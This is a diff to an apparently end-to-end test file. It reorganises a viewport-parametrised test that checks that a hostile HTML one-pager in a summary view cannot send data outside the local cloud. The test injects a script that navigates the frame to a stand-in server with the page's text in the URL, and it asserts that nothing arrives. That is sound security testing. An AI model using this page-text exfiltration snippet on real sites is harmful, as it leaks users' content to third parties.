@@ -5,7 +5,7 @@ import { afterEach, beforeAll, beforeEach, describe, expect, it, onTestFinished 
 import { chatCloudAt } from '../../peers/cloud/routes/chat';
 import { asDemoUser } from './support/demo_user';
 import { onePagerDocument } from './support/detail_page';
-import { isSeen, routeNames, tapSeen } from './support/on_screen';
+import { isSeen, phoneAndWideViewports, routeNames, tapSeen } from './support/on_screen';
 import { askFromTeamMeetingSettled } from './support/recording_chat';
 import { stackAndBrowser } from './support/suite';
 
@@ -178,67 +178,67 @@ describe('content that reaches for addresses outside the local cloud', () => {
     await page.close();
   });
 
-  it.each([
-    { width: 390, height: 844 },
-    { width: 1280, height: 800 },
-  ])("at $width px a summary's one-pager runs its own scripts, and nothing it holds reaches outside, not even by sending its frame away", async (viewport) => {
-    const site = await elsewhere();
-    const { page, leaks } = await guardedPageAt(suite, viewport, site.origin);
-    // Every way out leads to a server that sees each request; the last one is the board's own script
-    // sending its frame away with the page's text, once it has settled.
-    const board = hostileReport
-      .replace(`${outside}/refresh`, `${site.origin}/refresh`)
-      .replace(`${outside}/link`, `${site.origin}/link`)
-      .replace(
-        '</script></body>',
-        'var go=document.createElement("button");go.id="go";go.textContent="Go";document.body.appendChild(go);' +
-          `go.addEventListener("click",function(){location.href="${site.origin}/script-navigation?"+encodeURIComponent(t.textContent);});</script></body>`,
-      );
-    chatCloudAt(suite.stack.cloudUrl).db.prepare("UPDATE summaries SET content = ? WHERE label = 'one_pager' AND format = 'html'").run(board);
-    await page.goto(suite.stack.openUrl);
-    await expect.poll(() => routeNames(page)).toEqual(['/home']);
-    await page.locator('[data-testid="recording-row"]', { hasText: 'team meeting' }).click();
-    const detail = page.locator('[data-testid="transcription-page"]');
-    const tab = detail.locator('[role="tab"]').nth(2);
-    await expect.poll(() => tab.textContent()).toBe('One-pager');
-    await tapSeen(tab);
+  it.each(phoneAndWideViewports)(
+    "at $width px a summary's one-pager runs its own scripts, and nothing it holds reaches outside, not even by sending its frame away",
+    async (viewport) => {
+      const site = await elsewhere();
+      const { page, leaks } = await guardedPageAt(suite, viewport, site.origin);
+      // Every way out leads to a server that sees each request; the last one is the board's own script
+      // sending its frame away with the page's text, once it has settled.
+      const board = hostileReport
+        .replace(`${outside}/refresh`, `${site.origin}/refresh`)
+        .replace(`${outside}/link`, `${site.origin}/link`)
+        .replace(
+          '</script></body>',
+          'var go=document.createElement("button");go.id="go";go.textContent="Go";document.body.appendChild(go);' +
+            `go.addEventListener("click",function(){location.href="${site.origin}/script-navigation?"+encodeURIComponent(t.textContent);});</script></body>`,
+        );
+      chatCloudAt(suite.stack.cloudUrl).db.prepare("UPDATE summaries SET content = ? WHERE label = 'one_pager' AND format = 'html'").run(board);
+      await page.goto(suite.stack.openUrl);
+      await expect.poll(() => routeNames(page)).toEqual(['/home']);
+      await page.locator('[data-testid="recording-row"]', { hasText: 'team meeting' }).click();
+      const detail = page.locator('[data-testid="transcription-page"]');
+      const tab = detail.locator('[role="tab"]').nth(2);
+      await expect.poll(() => tab.textContent()).toBe('One-pager');
+      await tapSeen(tab);
 
-    const view = detail.locator('[data-testid="transcription-tab-page-2"] [data-testid="one-pager-web-view"]');
-    const title = async () => {
-      const frame = await onePagerDocument(
-        await view
-          .locator('iframe')
-          .elementHandle({ timeout: 1_000 })
-          .catch(() => null),
-      );
-      return (
-        frame?.evaluate(() => document.getElementById('title')?.dataset.ran ?? (document.getElementById('title') ? 'shown' : null)).catch(() => null) ?? null
-      );
-    };
-    // Its scripts ran; then, once it sends its frame away (when the test says, so that a loaded
-    // machine cannot miss the first state), its frame is held where it is and the board is shown
-    // again without them.
-    await expect.poll(title).toBe('yes');
-    // On a loaded machine the board can be given to a fresh frame after the first one ran (the
-    // preload's document, then the tab's), so the tap goes to whichever frame shows it now.
-    await expect
-      .poll(async () => {
-        if ((await title()) === 'yes') {
-          const ran = await onePagerDocument(await view.locator('iframe').elementHandle());
-          await ran?.click('#go', { timeout: 1_000 }).catch(() => undefined);
-        }
-        return title();
-      })
-      .toBe('shown');
-    const shown = await onePagerDocument(await view.locator('iframe').elementHandle());
-    for (const target of ['leave', 'send']) await shown!.click(`#${target}`);
-    expect(await shown!.locator('#title').textContent()).toBe('Hostile report');
-    expect(await isSeen(view.locator('iframe'))).toBe(true);
-    expect((await routeNames(page)).at(-1)).toBe('/transcription');
-    expect(site.arrivals).toEqual([]);
-    expect(leaks).toEqual([]);
-    await page.close();
-  });
+      const view = detail.locator('[data-testid="transcription-tab-page-2"] [data-testid="one-pager-web-view"]');
+      const title = async () => {
+        const frame = await onePagerDocument(
+          await view
+            .locator('iframe')
+            .elementHandle({ timeout: 1_000 })
+            .catch(() => null),
+        );
+        return (
+          frame?.evaluate(() => document.getElementById('title')?.dataset.ran ?? (document.getElementById('title') ? 'shown' : null)).catch(() => null) ?? null
+        );
+      };
+      // Its scripts ran; then, once it sends its frame away (when the test says, so that a loaded
+      // machine cannot miss the first state), its frame is held where it is and the board is shown
+      // again without them.
+      await expect.poll(title).toBe('yes');
+      // On a loaded machine the board can be given to a fresh frame after the first one ran (the
+      // preload's document, then the tab's), so the tap goes to whichever frame shows it now.
+      await expect
+        .poll(async () => {
+          if ((await title()) === 'yes') {
+            const ran = await onePagerDocument(await view.locator('iframe').elementHandle());
+            await ran?.click('#go', { timeout: 1_000 }).catch(() => undefined);
+          }
+          return title();
+        })
+        .toBe('shown');
+      const shown = await onePagerDocument(await view.locator('iframe').elementHandle());
+      for (const target of ['leave', 'send']) await shown!.click(`#${target}`);
+      expect(await shown!.locator('#title').textContent()).toBe('Hostile report');
+      expect(await isSeen(view.locator('iframe'))).toBe(true);
+      expect((await routeNames(page)).at(-1)).toBe('/transcription');
+      expect(site.arrivals).toEqual([]);
+      expect(leaks).toEqual([]);
+      await page.close();
+    },
+  );
 
   it("a stored answer's pictures and links at outside addresses are not fetched when its chat opens again", async () => {
     const { page, leaks } = await guardedPage(suite);
